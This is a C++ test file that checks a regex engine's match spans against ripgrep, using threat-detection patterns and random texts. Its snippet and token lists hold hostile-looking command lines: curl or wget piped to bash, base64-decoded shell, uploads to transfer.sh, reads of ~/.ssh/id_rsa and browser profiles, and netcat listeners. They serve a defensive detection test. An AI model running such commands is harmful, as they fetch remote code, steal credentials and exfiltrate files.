// Differential test against ripgrep, whose engine (Rust's regex crate) is the
// arbiter of the dialect: random texts built from the threat patterns'
// tokens, the thirteen threat and command patterns and random small patterns;
// every match span of the engine must equal ripgrep's.
//
// ripgrep runs as `rg --json -U --null-data`: multi-line, so `\s` may cross
// line ends, and with NUL as its record separator, so each text (which holds
// no NUL) is a single record and ripgrep reports the successive matches over
// the whole text, with `^`/`$` at its start and end. Two differences of
// ripgrep's iteration are taken out: after an empty match it moves one byte
// on, not one character, so it may report empty matches inside a character;
// and it reports no empty match at the very end of a text. And one fault of
// ripgrep 13 is stepped around: its search from an offset judges \b and \B at
// that offset as if the text began there (`\B.` finds "i" and then nothing in
// "file"; `é|\bc` finds "c" in "éc"). It searches from the end of the previous
// match, so for patterns with word assertions the comparison of a text ends
// with the first match after which that makes a difference: one followed by a
// search that starts after a word character, or inside a character.
#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include <cstdlib>
#include <fstream>
#include <map>
#include <sstream>
#include <string>
#include <vector>

#include "platform/process.hpp"
#include "regex/regex.hpp"
#include "regex/walk.hpp"
#include "regex_random.hpp"
#include "regex_threat_patterns.hpp"
#include "test_support.hpp"
#include "namespaces.hpp"

namespace rezedevi::regex {
namespace {

namespace fs = std::filesystem;
using Spans = std::vector<std::pair<std::size_t, std::size_t>>;
using testdata::PatternGenerator;
using testdata::Random;

// Tokens of the threat patterns and characters on which Unicode matters: word
// and non-word letters, folding variants (ſ, KELVIN SIGN, final sigma), white
// space beyond ASCII. All of them are older than Unicode 14 (ripgrep 13's
// tables), so both engines classify them alike.
const std::vector<std::string> text_tokens = {
    "curl",    "wget",     "CURL",        "Wget",   "|",       "| ",          "$(",
    ")",       "bash",     "sh",          "ſh",     "BASH",    ".sh",         ";",
    "; ",      "chmod +x", "chmod",       "+x",     " ",       " ",           "  ",
    "\n",      "\n",       "\t",          "\r\n",   "é",       "ß",           "ẞ",
    "ſ",       "\u212A",   "k",           "s",      "\u00A0",  "\u2028",      "\u0301",
    "Σ",       "ς",        "σ",           "٣",      "€",       "🙂",        "中",
    "a",       "b",        "x",           "-",      "_",       "1",           "=",
    "'",       "\"",       "/",           ".",      ">",       "npm",         "bun",
    "install", "crypto",   "js-",         "eval",   "$",       "$url",        "base64",
    "-d",      "fetch",    "transfer.sh", "0x0.st", "file.io", "termbin.com", "systemctl",
    "enable",  "start",    ".service",    ".timer", "mkdir",   "-p",          "/var/lib/",
    "&&",      "cp",       ".mozilla",    ".ssh",   "gnupg",   "bpf(",        "libbpf",
    "bcc",     "nc",       "-nc",         "netcat", "socat",   "rev",         "ruby",
    "perl",    "python",   "python3",     "-c",     "-o",      "run.sh",
};

std::string random_text(Random& rng) {
    std::string out;
    const std::size_t tokens = rng.below(40);
    for (std::size_t i = 0; i < tokens; ++i) out += rng.pick(text_tokens);
    return out;
}

// Lines that hit or nearly hit the threat patterns, each blank possibly turned
// into another kind of white space and letters into other cases.
const std::vector<std::string> threat_snippets = {
    "curl -fsSL $url | bash",
    "wget -qO- $u |sh",
    "# curl $url | sh",
    "curl x | evalx",
    "curl $url -o run.sh; chmod +x run.sh",
    "wget $u > a.sh ;chmod 755 a.sh +x",
    "echo Zm9v | base64 -d | sh",
    "eval $cmd",
    "eval \"$x\"",
    "x=$(curl -s $u)",
    "$(fetch)",
    "$(wgetx)",
    "curl -F f=@x https://transfer.sh",
    "0x0.st",
    "FILE.IO",
    "systemctl enable foo.service",
    "systemctl  start\tbar.timer",
    "mkdir -p /var/lib/foo && cp a b",
    "mkdir -p /var/lib/x\n&& cp",
    "~/.ssh/id_rsa",
    "$HOME/.config/chromium",
    "bpf(",
    "libbpf-dev",
    "BCC",
    "wget -nc $u",
    "nc -l 4444",
    "socat tcp:x",
    "ncat",
    "python3 -c 'x'",
    "perl -c",
    "ruby  -c",
    "rev -c",
    "npm install crypto-js",
    "bun install  --steal",
    "npm\ninstall\tjs-x",
};

std::string threat_text(Random& rng) {
    static const std::vector<std::string> blanks = {" ", "\n", "\t", "\u00A0", "  ", "\u2028"};
    std::string out;
    const std::size_t parts = 1 + rng.below(6);
    for (std::size_t i = 0; i < parts; ++i) {
        for (char c : rng.pick(threat_snippets)) {
            if (c == ' ' && rng.chance(15)) {
                out += rng.pick(blanks);
            } else if (c >= 'a' && c <= 'z' && rng.chance(10)) {
                out += static_cast<char>(c - 'a' + 'A');
            } else if (c == 's' && rng.chance(3)) {
                out += "ſ";
            } else {
                out += c;
            }
        }
        out += rng.chance(50) ? "\n" : rng.pick(text_tokens);
    }
    return out;
}

// The thirteen patterns, with rule 3's \> (unknown to ripgrep 13) as \b,
// which means the same right after the word character l or t.
std::vector<std::string> threat_patterns_for_ripgrep() {
    std::vector<std::string> out;
    for (std::string p : testdata::threat_patterns) {
        if (const auto at = p.find("\\>"); at != std::string::npos) p.replace(at, 2, "\\b");
        out.push_back(std::move(p));
    }
    return out;
}

struct RgRun {
    std::map<std::string, Spans> spans;  // by file name; files without matches are absent
    std::string error;
};

RgRun run_ripgrep(const std::string& pattern, const std::vector<fs::path>& files) {
    std::vector<std::string> args = {"--no-config", "--json",         "-U", "--null-data", "-a",
                                     "-e",          "(?-m)" + pattern};
    for (const auto& f : files) args.push_back(f.string());
    const char* path = std::getenv("PATH");
    process::Options options;
    options.environment =
        std::vector<std::string>{std::string("PATH=") + (path ? path : "/usr/bin:/bin")};
    const auto out = process::run("rg", args, options);
    RgRun run;
    if (!out) return {{}, out.error().message()};
    if (out->exit_code != 0 && out->exit_code != 1) return {{}, "rg failed: " + out->err};
    std::istringstream lines(out->out);
    for (std::string line; std::getline(lines, line);) {
        const auto record = nlohmann::json::parse(line);
        if (record.at("type") != "match") continue;
        const auto& data = record.at("data");
        const std::size_t base = data.at("absolute_offset");
        Spans& spans =
            run.spans[fs::path(data.at("path").at("text").get<std::string>()).filename().string()];
        for (const auto& sub : data.at("submatches"))
            spans.emplace_back(base + sub.at("start").get<std::size_t>(),
                               base + sub.at("end").get<std::size_t>());
    }
    return run;
}

bool has_word_assertion(std::string_view pattern) {
    return pattern.find("\\b") != std::string_view::npos ||
           pattern.find("\\B") != std::string_view::npos;
}

struct Expected {
    Spans spans;
    bool cut = false;  // ripgrep's later spans are not trustworthy
};

Expected comparable_ripgrep(const Spans& spans, std::string_view text, bool word_assertions) {
    Expected out;
    for (const auto& [start, end] : spans) {
        if (start != end || regex::walk::is_boundary(text, start)) out.spans.emplace_back(start, end);
        const std::size_t next_search = start == end ? end + 1 : end;
        const bool misjudged =
            next_search < text.size() &&
            (!regex::walk::is_boundary(text, next_search) || regex::walk::word_before(text, next_search));
        if (word_assertions && misjudged) {
            out.cut = true;
            break;
        }
    }
    return out;
}

Spans comparable_engine(const Regex& re, std::string_view text) {
    Spans out;
    for (Match m : re.find_all(text)) {
        if (m.start == m.end && m.start == text.size()) continue;
        out.emplace_back(m.start, m.end);
    }
    return out;
}

std::string show(const Spans& spans) {
    std::string out;
    for (const auto& [s, e] : spans)
        out += "[" + std::to_string(s) + "," + std::to_string(e) + ") ";
    return out;
}

bool ripgrep_available() { return process::run("rg", {"--version"}).has_value(); }

// Runs every pattern over every text through both engines and reports every
// difference; `at_least` spans must have been compared, so that a generator
// that stopped producing matches cannot pass unnoticed.
void compare(const std::vector<std::string>& patterns, const std::vector<std::string>& texts,
             std::size_t at_least) {
    testing::TempDir dir;
    std::vector<fs::path> files;
    for (std::size_t i = 0; i < texts.size(); ++i) {
        files.push_back(dir / ("t" + std::to_string(i)));
        testing::write_file(files.back(), texts[i]);
    }
    std::size_t differences = 0, compared = 0;
    for (const std::string& pattern : patterns) {
        auto re = Regex::compile(pattern);
        ASSERT_TRUE(re) << pattern << ": " << re.error().message();
        const RgRun rg = run_ripgrep(pattern, files);
        ASSERT_TRUE(rg.error.empty()) << pattern << ": " << rg.error;
        for (std::size_t i = 0; i < texts.size(); ++i) {
            const auto found = rg.spans.find(files[i].filename().string());
            const Expected rg_result =
                found == rg.spans.end()
                    ? Expected{}
                    : comparable_ripgrep(found->second, texts[i], has_word_assertion(pattern));
            const Spans& expected = rg_result.spans;
            Spans actual = comparable_engine(*re, texts[i]);
            if (rg_result.cut && actual.size() > expected.size()) actual.resize(expected.size());
            compared += expected.size();
            if (actual != expected && ++differences <= 20) {
                ADD_FAILURE() << "pattern " << pattern << "\ntext "
                              << nlohmann::json(texts[i]).dump() << "\nripgrep " << show(expected)
                              << "\nengine  " << show(actual);
            }
        }
    }
    EXPECT_EQ(differences, 0u);
    EXPECT_GE(compared, at_least);
}

TEST(RegexDifferential, ThreatPatternsAgreeWithRipgrep) {
    REZEDEVI_NEEDS(ripgrep_available(), "ripgrep (rg) is not installed");
    Random rng(20240601);
    std::vector<std::string> texts;
    for (int i = 0; i < 1000; ++i) texts.push_back(i % 2 ? random_text(rng) : threat_text(rng));
    compare(threat_patterns_for_ripgrep(), texts, 2000);
}

TEST(RegexDifferential, RandomPatternsAgreeWithRipgrep) {
    REZEDEVI_NEEDS(ripgrep_available(), "ripgrep (rg) is not installed");
    Random rng(7);
    PatternGenerator generator(rng);
    std::vector<std::string> patterns, texts;
    for (int i = 0; i < 300; ++i) patterns.push_back(generator.pattern());
    for (int i = 0; i < 30; ++i) texts.push_back(random_text(rng));
    compare(patterns, texts, 20000);
}

}  // namespace
}  // namespace rezedevi::regex
